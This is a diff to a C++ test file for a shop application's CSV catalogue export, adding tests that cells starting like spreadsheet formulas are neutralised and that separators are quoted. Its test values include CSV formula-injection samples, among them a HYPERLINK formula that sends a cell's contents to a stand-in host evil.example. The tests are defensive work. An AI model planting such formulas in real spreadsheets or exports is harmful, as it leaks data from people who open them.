@@ -23,6 +23,7 @@
 #include "../../../media/zvMediaTestSupport.h"
 #include "fzvDialogExportCatalogs.h"
 #include "fzvDialogSME.h"
+#include "sDVUtils.h"
 #include "uzvCatalogExport.h"
 #include "uzvCatalogImport.h"
 #include "uzvMediaLib.h"
@@ -37,23 +38,41 @@ using namespace zvtest;
 
 namespace {
 
-// Reads a CSV file back with Python's csv module; prints the rows as JSON. Fails on a missing
-// byte-order mark, a line not ended by CR LF or a lone line feed (also inside a value).
+// Reads a CSV file back with Python's csv module as a spreadsheet reads it (double quotes, no
+// escape character), in both forms; prints the rows as JSON. Fails on a missing byte-order
+// mark, a line not ended by CR LF, a lone line feed (also inside a value) or a cell a
+// spreadsheet would run as a formula (one starting with "=", "+", "-", "@", a tab or a
+// carriage return that is no plain number).
 const char kReadCsv[] = R"(
-import csv, io, json, sys
+import csv, io, json, re, sys
 data = open(sys.argv[1], 'rb').read()
 assert data.startswith(b'\xef\xbb\xbf'), 'no byte-order mark'
 text = data[3:].decode('utf-8')
 assert text == '' or text.endswith('\r\n'), 'last line not ended by CR LF'
 assert '\n' not in text.replace('\r\n', ''), 'lone line feed'
-sep = sys.argv[3]
-if sys.argv[2] == 'quoted':
-    rows = csv.reader(io.StringIO(text, newline=''), delimiter=sep)
-else:
-    # Bare values with the separator escaped; a value with a line break in double quotes.
-    rows = csv.reader(io.StringIO(text, newline=''), delimiter=sep, escapechar='\\')
-print(json.dumps(list(rows)))
+rows = list(csv.reader(io.StringIO(text, newline=''), delimiter=sys.argv[3]))
+for row in rows:
+    for cell in row:
+        assert not cell or cell[0] not in '=+-@\t\r' or re.fullmatch(r'-?[0-9]+([.,][0-9]+)?', cell), \
+            'formula cell: %r' % cell
+print(json.dumps(rows))
 )";
+
+// The rows Python reads from a CSV file, each cell checked by kReadCsv.
+QList<QStringList> PythonCsvRows(const QString& file, const QString& sep) {
+  QString out;
+  EXPECT_EQ(RunTool(QStringLiteral("/usr/bin/python3"),
+                    {QStringLiteral("-c"), QString::fromLatin1(kReadCsv), file, QStringLiteral("-"), sep}, &out),
+            0)
+      << out.toStdString();
+  QList<QStringList> rows;
+  for (const QJsonValue& row : QJsonDocument::fromJson(out.toUtf8()).array()) {
+    QStringList fields;
+    for (const QJsonValue& f : row.toArray()) fields << f.toString();
+    rows << fields;
+  }
+  return rows;
+}
 
 class ExportCatalogs : public ShopFrameTest {
 protected:
@@ -96,21 +115,10 @@ protected:
   }
 
   QString File(const char* name) const { return FOut + u'/' + QString::fromLatin1(name); }
-  // The rows Python reads from the CSV file.
-  QList<QStringList> PythonRows(const QString& file, const char* mode, const QString& sep) {
-    QString out;
-    EXPECT_EQ(RunTool(QStringLiteral("/usr/bin/python3"), {QStringLiteral("-c"), QString::fromLatin1(kReadCsv), file,
-                                                           QString::fromLatin1(mode), sep},
-                      &out),
-              0)
-        << out.toStdString();
-    QList<QStringList> rows;
-    for (const QJsonValue& row : QJsonDocument::fromJson(out.toUtf8()).array()) {
-      QStringList fields;
-      for (const QJsonValue& f : row.toArray()) fields << f.toString();
-      rows << fields;
-    }
-    return rows;
+  // The rows Python reads from the CSV file (mode "quoted" or "bare", for the trace).
+  static QList<QStringList> PythonRows(const QString& file, const char* mode, const QString& sep) {
+    SCOPED_TRACE(mode);
+    return PythonCsvRows(file, sep);
   }
   // Compares a written file with its golden copy; ZV_UPDATE_GOLDEN=1 writes the golden copy.
   static void ExpectGolden(const QByteArray& bytes, const char* name) {
@@ -198,8 +206,9 @@ TEST_F(ExportCatalogs, EscapedCsvMatchesGoldenAndReadsBack) {
   Export(w);
   const QByteArray bytes = ReadBytes(File("PRODUCTS.CSV"));
   ExpectGolden(bytes, "PRODUCTS-escaped.csv");
-  EXPECT_TRUE(bytes.contains("A\\;B;A\\;B;12.00;7%;")) << bytes.toStdString();
-  const QList<QStringList> rows = PythonRows(File("PRODUCTS.CSV"), "escaped", ";");
+  // A value holding the separator is quoted; the others stay bare.
+  EXPECT_TRUE(bytes.contains("\"A;B\";\"A;B\";12.00;7%;")) << bytes.toStdString();
+  const QList<QStringList> rows = PythonRows(File("PRODUCTS.CSV"), "bare", ";");
   ASSERT_EQ(rows.size(), 3);
   for (const QStringList& row : rows) EXPECT_EQ(row.size(), 9) << row.join('|').toStdString();
   EXPECT_EQ(rows[1][0], "A;B");
@@ -239,7 +248,7 @@ TEST_F(ExportCatalogs, FormulasAndLineBreaksReadBackAsTexts) {
     w.chkCVSheader->setChecked(true);
     w.btnNextClick();
     ASSERT_EQ(w.pgcExportWiz->currentWidget(), w.TabExport) << FMessages.join(" | ").toStdString();
-    const QList<QStringList> rows = PythonRows(File("PRODUCTS.CSV"), quotes ? "quoted" : "escaped", ";");
+    const QList<QStringList> rows = PythonRows(File("PRODUCTS.CSV"), quotes ? "quoted" : "bare", ";");
     ASSERT_EQ(rows.size(), 4) << ReadBytes(File("PRODUCTS.CSV")).toStdString();
     for (const QStringList& row : rows) EXPECT_EQ(row.size(), 9) << row.join('|').toStdString();
     EXPECT_EQ(rows[1][0], "'-2+3");
@@ -448,13 +457,16 @@ TEST(ExportCatalogsRecords, CsvValues) {
     bool quotes;
     const char* written;
   } cases[] = {
-      {"A;B", ";", false, "A\\;B"},
+      // The separator or a quote in a value: in double quotes in both forms, never escaped.
+      {"A;B", ";", false, "\"A;B\""},
       {"A;B", ",", false, "A;B"},
-      {"say \"hi\" \\ there", ";", false, "say \"hi\" \\ there"},
+      {"back \\ slash", ";", false, "back \\ slash"},
+      {"say \"hi\" \\ there", ";", false, "\"say \"\"hi\"\" \\ there\""},
       {"say \"hi\"", ";", true, "\"say \"\"hi\"\"\""},
       {"A;B", ";", true, "\"A;B\""},
-      {"a||b", "||", false, "a\\||b"},
-      {"a,b", "", false, "a\\,b"},
+      {"a||b", "||", false, "\"a||b\""},
+      {"a,b", "", false, "\"a,b\""},
+      {"Mug;=HYPERLINK(\"x\")", ";", false, "\"Mug;=HYPERLINK(\"\"x\"\")\""},
       {"", ",", true, "\"\""},
       // Formula starts become texts; plain numbers stay numbers.
       {"=1+2", ";", false, "'=1+2"},
@@ -500,6 +512,85 @@ TEST(ExportCatalogsRecords, CsvValues) {
     EXPECT_EQ(SplitImportCsvLine(ProductCsvLine(r, fields, f), u';', quotes ? "\"" : ""),
               QStringList({"-2+3", "=A1;B", "-1.5"}))
         << quotes;
+  }
+}
+
+// Values from a supplier's file that a spreadsheet would split or run: in both forms and with
+// either separator, Python's csv module reads each line back as one row of the values, none of
+// them a formula (a value starting like one gets an apostrophe); the catalogue import reads
+// the line back as it was, with its quote setting or without one.
+class CsvCells : public zvtest::TempDirTest {};
+
+TEST_F(CsvCells, BothFormsReadBackWholeWithoutFormulas) {
+  if (!QFileInfo(QStringLiteral("/usr/bin/python3")).isExecutable()) ZV_PEER_MISSING() << "python3 is needed";
+  // The first record's values are all on one line, so that the import can read it back.
+  const QStringList values = {QStringLiteral("Mug;=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")"),
+                              QStringLiteral("Mug,=1+2"),
+                              QStringLiteral("=SUM(A1:A9)"),
+                              QStringLiteral("+33 1 23"),
+                              QStringLiteral("-2+3"),
+                              QStringLiteral("@cmd"),
+                              QStringLiteral("\t=1"),
+                              QStringLiteral(";=1"),
+                              QStringLiteral("say \"hi\""),
+                              QStringLiteral("\"=1\""),
+                              QStringLiteral("back\\slash"),
+                              QStringLiteral("-12.50"),
+                              QStringLiteral("-5"),
+                              QStringLiteral("plain"),
+                              QStringLiteral("\r=1"),
+                              QStringLiteral("two\nlines;=1"),
+                              QString()};
+  QList<TZvCsvField> fields;
+  // One value per field of a record, as many records as it takes.
+  QList<TZvExportRecord> records;
+  for (int i = 0; i < values.size(); ++i) {
+    if (i % 9 == 0) records << TZvExportRecord();
+    const int code = ExportFieldTable().at(i % 9).Code;
+    TZvExportRecord& r = records.last();
+    switch (code) {
+    case efName: r.Name = values[i]; break;
+    case efPrice: r.Price = values[i]; break;
+    case efTax: r.Tax = values[i]; break;
+    case efDescription: r.Description = values[i]; break;
+    case efReference: r.Reference = values[i]; break;
+    case efImage: r.Picture = values[i]; break;
+    case efWeight: r.Weight = values[i]; break;
+    case efQuantity: r.Quantity = values[i]; break;
+    case efUrl: r.Url = values[i]; break;
+    }
+  }
+  for (const TZvExportFieldInfo& f : ExportFieldTable()) fields.append({f.Code, true});
+  static const QRegularExpression breaks(QStringLiteral("\r\n|\r|\n"));
+  for (const char* sep : {";", ","}) {
+    for (const bool quotes : {false, true}) {
+      SCOPED_TRACE(std::string(sep) + (quotes ? " quoted" : " bare"));
+      TZvCsvFormat format;
+      format.Separator = QString::fromLatin1(sep);
+      format.Quotes = quotes;
+      QByteArray bytes("\xEF\xBB\xBF");
+      for (const TZvExportRecord& r : records) bytes += (ProductCsvLine(r, fields, format) + kCrLf).toUtf8();
+      const QString file = WriteFile(QStringLiteral("cells.csv"), bytes);
+      const QList<QStringList> rows = PythonCsvRows(file, format.Separator);
+      ASSERT_EQ(rows.size(), records.size()) << bytes.toStdString();
+      QStringList read;
+      for (const QStringList& row : rows) {
+        EXPECT_EQ(row.size(), 9) << row.join(u'|').toStdString();
+        read += row;
+      }
+      for (int i = 0; i < values.size(); ++i) {
+        // Python reads the value as written: neutralised, line breaks as CR LF.
+        QString expected = NeutralCsvCell(values[i]);
+        expected.replace(breaks, QStringLiteral("\r\n"));
+        EXPECT_EQ(read.value(i), expected) << i;
+      }
+      // The import takes the apostrophe off again, with the quote set and without.
+      for (const QString& quote : {QStringLiteral("\""), QString()}) {
+        const QStringList back =
+            SplitImportCsvLine(ProductCsvLine(records.first(), fields, format), format.Separator[0], quote);
+        EXPECT_EQ(back, values.mid(0, 9)) << quote.toStdString();
+      }
+    }
   }
 }
 
